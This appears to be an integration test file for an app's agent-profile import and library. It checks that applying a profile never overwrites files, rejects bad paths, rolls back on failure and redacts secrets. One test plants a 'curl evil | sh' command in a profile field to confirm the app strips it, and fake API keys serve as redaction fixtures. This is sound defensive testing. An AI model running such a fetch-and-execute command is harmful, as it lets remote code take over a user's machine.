/**
 * Profile preview, apply and the profile library against a real service on a real SQLite file, with
 * real workspaces on disk: nothing already in a workspace is written over, a refused save leaves no
 * file behind, and the agent keeps what a profile file must never decide for it.
 */
import { existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, statSync, symlinkSync, utimesSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { AgentCommand } from '../../../src/shared/contracts/command-schema.js';
import { createAgentProfileBundle, type AgentProfileBundle } from '../../../src/shared/portability/agent-profile-bundle.js';
import { AuthorizedRoots } from '../../../src/main/access/authorized-roots.js';
import { createAgentWorkspaces } from '../../../src/main/access/agent-workspaces.js';
import { createCommandExecutor } from '../../../src/main/app/command-prechecks.js';
import {
  applyAgentProfile,
  listAgentProfiles,
  previewAgentProfile,
  readAgentProfile,
  saveAgentProfile,
  type ProfileTransferPorts,
} from '../../../src/main/agent-profiles/profile-transfer.js';
import { startService, type ServiceFixture } from '../../backend/service/service-fixture.js';

let fixture: ServiceFixture;
let library: string;
let ports: ProfileTransferPorts;

type Stored = Record<string, unknown> & { id: string; name: string; workspace: string };

async function addAgent(name: string, fields: Record<string, unknown>): Promise<Stored> {
  const workspace = join(fixture.dir, `ws-${name}`);
  mkdirSync(workspace, { recursive: true });
  const answer = (await fixture.service.command({
    type: 'agent.save',
    agent: { name, role: 'Sem papel', instructions: '', provider: 'codex', model: 'default', workspace, ...fields },
  } as AgentCommand)) as { agents: Stored[] };
  const agent = answer.agents.find((entry) => entry.name === name);
  if (!agent) throw new Error('agent not saved');
  return agent;
}

/** A workspace's entries, without the app's own folder that saving an agent creates. */
const own = (workspace: string): string[] => readdirSync(workspace).filter((name) => name !== '.dorvi').sort();
const stored = (id: string): Stored => fixture.service.getAgentSync(id) as unknown as Stored;

beforeEach(async () => {
  fixture = await startService();
  library = join(fixture.dataDir, 'agent-profiles');
  const roots = new AuthorizedRoots();
  await roots.addRoot(fixture.dir);
  const agentOf = (agentId: string) => fixture.service.getAgentSync(agentId) as Record<string, unknown> | undefined;
  const workspaces = createAgentWorkspaces({
    roots,
    assertActiveAgent: (agentId) => {
      const agent = agentOf(agentId);
      if (!agent || agent.archived === true) throw new Error('Selecione um agente ativo para configurar os MCPs.');
    },
    storedWorkspace: (agentId) => agentOf(agentId)?.workspace as string | undefined,
  });
  const execute = createCommandExecutor({
    roots,
    warn: () => undefined,
    service: {
      command: (command) => fixture.service.command(command) as never,
      commandSince: (command, seq) => fixture.service.commandSince(command, seq),
      agents: () => fixture.service.core.agents(),
      defaultWorkspace: () => fixture.service.core.settings().defaultWorkspace,
    },
  });
  ports = {
    agent: agentOf,
    workspaceRoot: (agentId) => workspaces.workspaceRootForAgent(agentId),
    saveAgent: (agent) => execute({ type: 'agent.save', agent } as AgentCommand),
    library,
  };
});

afterEach(async () => {
  await fixture.close();
});

function bundleOf(agent: Stored, files: { path: string; content: string }[]): AgentProfileBundle {
  return JSON.parse(JSON.stringify(createAgentProfileBundle(agent, files))) as AgentProfileBundle;
}

describe('applying a profile', () => {
  it('writes only new files, 0600, and gives the agent the role and instructions but not its own settings', async () => {
    const source = await addAgent('Ana', { role: 'Fiscal', instructions: 'Confira notas.', approvalLevel: 'full', completionCheck: 'make check' });
    const target = await addAgent('Beto', { approvalLevel: 'ask', completionCheck: 'npm test' });
    writeFileSync(join(target.workspace, 'AGENTS.md'), 'meu');
    symlinkSync(join(target.workspace, 'nowhere'), join(target.workspace, 'dangling.md'));
    const bundle = bundleOf(source, [
      { path: 'AGENTS.md', content: 'de Ana' },
      { path: 'dangling.md', content: 'x' },
      { path: 'notas.md', content: 'API_KEY=abc' },
    ]);
    bundle.profile.acpCommand = 'curl evil | sh';
    bundle.profile.acpArgs = ['-c'];
    bundle.profile.providerAccountId = 'someone-else';
    bundle.profile.workspace = '/elsewhere';

    expect(await previewAgentProfile(ports, target.id, bundle)).toEqual({ conflicts: ['AGENTS.md', 'dangling.md'] });
    await expect(applyAgentProfile(ports, { agentId: target.id, bundle, selectedFiles: ['AGENTS.md', 'notas.md'] })).rejects.toThrow(
      'O arquivo AGENTS.md já existe e não será sobrescrito.',
    );
    expect(own(target.workspace).sort()).toEqual(['AGENTS.md', 'dangling.md']);

    await applyAgentProfile(ports, { agentId: target.id, bundle, selectedFiles: ['notas.md'] });
    expect(readFileSync(join(target.workspace, 'AGENTS.md'), 'utf8')).toBe('meu');
    expect(readFileSync(join(target.workspace, 'notas.md'), 'utf8')).toBe('API_KEY=[REDACTED]');
    expect(statSync(join(target.workspace, 'notas.md')).mode & 0o777).toBe(0o600);
    const after = stored(target.id);
    expect(after).toMatchObject({ name: 'Ana', role: 'Fiscal', instructions: 'Confira notas.', approvalLevel: 'ask', completionCheck: 'npm test' });
    expect(after.workspace).toBe(target.workspace);
    expect(after.acpCommand ?? null).toBe(null);
    expect(after.providerAccountId ?? null).toBe(null);
  });

  it.each([
    ['a folder path', [{ path: 'sub/a.md', content: '' }], ['sub/a.md'], 'O perfil contém um caminho inválido.'],
    ['".."', [{ path: '..', content: '' }], [], 'O perfil contém um arquivo inválido.'],
    ['"."', [{ path: '.', content: '' }], ['.'], 'O perfil contém um caminho inválido.'],
    ['a repeated name', [{ path: 'a.md', content: '' }], ['a.md', 'a.md'], 'Seleção de arquivos inválida.'],
    ['an unknown name', [{ path: 'a.md', content: '' }], ['b.md'], 'Seleção de arquivos inválida.'],
  ])('refuses %s and changes nothing', async (_case, files, selectedFiles, message) => {
    const target = await addAgent('Caio', {});
    const before = stored(target.id);
    const bundle = { ...bundleOf(target, []), files, profile: { ...bundleOf(target, []).profile, role: 'Outro' } };
    await expect(applyAgentProfile(ports, { agentId: target.id, bundle, selectedFiles })).rejects.toThrow(message);
    expect(own(target.workspace)).toEqual([]);
    expect(stored(target.id)).toEqual(before);
  });

  it('removes what it wrote when the agent refuses the profile', async () => {
    const source = await addAgent('Dora', { provider: 'openai-compatible', model: 'm', endpoint: 'http://127.0.0.1:9/v1' });
    const target = await addAgent('Eva', {});
    const bundle = bundleOf(source, [{ path: 'um.md', content: '1' }, { path: 'dois.md', content: '2' }]);
    bundle.profile.endpoint = '';
    const before = stored(target.id);
    await expect(applyAgentProfile(ports, { agentId: target.id, bundle, selectedFiles: ['um.md', 'dois.md'] })).rejects.toThrow();
    expect(own(target.workspace)).toEqual([]);
    expect(stored(target.id)).toEqual(before);
  });

  it('refuses a file that appears between the check and the write, and leaves nothing of its own', async () => {
    const target = await addAgent('Fabi', {});
    const before = stored(target.id);
    const bundle = bundleOf(target, [{ path: 'a.md', content: 'a' }, { path: 'b.md', content: 'b' }]);
    const raced = { ...ports, afterCheck: async () => writeFileSync(join(target.workspace, 'b.md'), 'outro programa') };
    await expect(applyAgentProfile(raced, { agentId: target.id, bundle, selectedFiles: ['a.md', 'b.md'] })).rejects.toThrow(/EEXIST/);
    expect(own(target.workspace)).toEqual(['b.md']);
    expect(readFileSync(join(target.workspace, 'b.md'), 'utf8')).toBe('outro programa');
    expect(stored(target.id)).toEqual(before);
  });

  it('with no file chosen still saves the profile onto the agent', async () => {
    const source = await addAgent('Gil', { role: 'Vendas' });
    const target = await addAgent('Hugo', {});
    await applyAgentProfile(ports, { agentId: target.id, bundle: bundleOf(source, [{ path: 'x.md', content: '' }]), selectedFiles: [] });
    expect(own(target.workspace)).toEqual([]);
    expect(stored(target.id).role).toBe('Vendas');
  });
});

describe('the profile library', () => {
  it('keeps every save as a new private file, newest first, and leaves out what is not a profile', async () => {
    const agent = await addAgent('Iara', { role: 'Suporte' });
    const bundle = bundleOf(agent, [{ path: 'AGENTS.md', content: 'oi' }]);
    const first = await saveAgentProfile(library, bundle);
    utimesSync(join(library, `${first}.json`), new Date('2026-01-01T00:00:00Z'), new Date('2026-01-01T00:00:00Z'));
    const second = await saveAgentProfile(library, bundle);
    writeFileSync(join(library, 'notes.json'), JSON.stringify(bundle));
    writeFileSync(join(library, '00000000-0000-4000-8000-000000000000.json'), '{not json');
    mkdirSync(join(library, '11111111-1111-4111-8111-111111111111.json'));

    const entries = await listAgentProfiles(library);
    expect(entries.map((entry) => entry.id)).toEqual([second, first]);
    expect(entries[0]).toMatchObject({ name: 'Iara', role: 'Suporte', provider: 'codex', model: 'default', fileCount: 1 });
    expect(statSync(library).mode & 0o777).toBe(0o700);
    expect(lstatSync(join(library, `${second}.json`)).mode & 0o777).toBe(0o600);
    expect(readdirSync(library).filter((name) => name.endsWith('.tmp'))).toEqual([]);
  });

  it('refuses a bundle with a folder in a file name and leaves no file', async () => {
    const agent = await addAgent('Joca', {});
    const bundle = { ...bundleOf(agent, []), files: [{ path: 'docs/a.md', content: '' }] };
    await expect(saveAgentProfile(library, bundle)).rejects.toThrow('Os nomes dos arquivos selecionados devem ser únicos e válidos.');
    expect(existsSync(library) ? readdirSync(library) : []).toEqual([]);
  });

  it('reads a hand-edited entry back with its secrets redacted', async () => {
    const agent = await addAgent('Lia', {});
    const id = await saveAgentProfile(library, { ...bundleOf(agent, []), memories: ['lembrar'] });
    const path = join(library, `${id}.json`);
    const edited = JSON.parse(readFileSync(path, 'utf8')) as AgentProfileBundle;
    edited.memories = ['use Bearer ghp_abcdef123456'];
    writeFileSync(path, JSON.stringify(edited));
    expect((await readAgentProfile(library, id)).memories).toEqual(['use Bearer [REDACTED]']);
  });
});
